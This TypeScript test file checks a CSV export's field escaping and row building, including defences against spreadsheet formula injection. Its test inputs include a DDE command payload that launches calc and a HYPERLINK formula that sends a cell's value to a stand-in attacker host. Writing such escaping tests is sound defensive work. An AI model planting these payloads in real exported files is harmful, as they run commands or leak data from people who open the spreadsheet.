/*
 * Pins the exact text of the CSV export, from the quoting of single fields to whole rows under the
 * header.
 */
import { _escapeCSVField, buildCsv } from './csv';

describe('_escapeCSVField', () => {
  // The formula test looks at the first character alone and comes before the quoting test, so '-5'
  // gains quotes and a single quote without holding a comma, while 'a=b' stays bare.
  it.each([
    ['', ''],
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    // A lone carriage return ends a row for standard CSV readers.
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['"', '""""'],
    [' spaced ', ' spaced '],
    ['Гость;ü', 'Гость;ü'],
    // What a spreadsheet would run: kept as text behind a single quote.
    ['aainj=cmd|"/c calc"!A1', '"aainj=cmd|""/c calc""!A1"'],
    ['=cmd|"/c calc"!A1', '"\'=cmd|""/c calc""!A1"'],
    ['+1+2', '"\'+1+2"'],
    ['-5', '"\'-5"'],
    ['@SUM(A1)', '"\'@SUM(A1)"'],
    ['\tlead', '"\'\tlead"'],
    ['\rlead', '"\'\rlead"'],
    [
      '=HYPERLINK("http://evil.example/?d="&B2,"Open")',
      '"\'=HYPERLINK(""http://evil.example/?d=""&B2,""Open"")"',
    ],
    ['a=b', 'a=b'],
    ["'quoted", "'quoted"],
  ])('%j is written as %j', (field, written) => {
    expect(_escapeCSVField(field)).toBe(written);
  });
});

describe('buildCsv', () => {
  it('writes the header and one line per row, every line ended by a line feed', () => {
    // Three commas follow the second login: after it come the empty password, the empty profile
    // and the fourth column, which no row fills.
    expect(
      buildCsv([
        { login: 'V1', password: 'a,b', profile: '1hour' },
        { login: 'V"2', password: '', profile: '' },
      ]),
    ).toBe('Login,Password,Uptime Limit,Used Uptime\nV1,"a,b",1hour,\n"V""2",,,\n');
  });
});
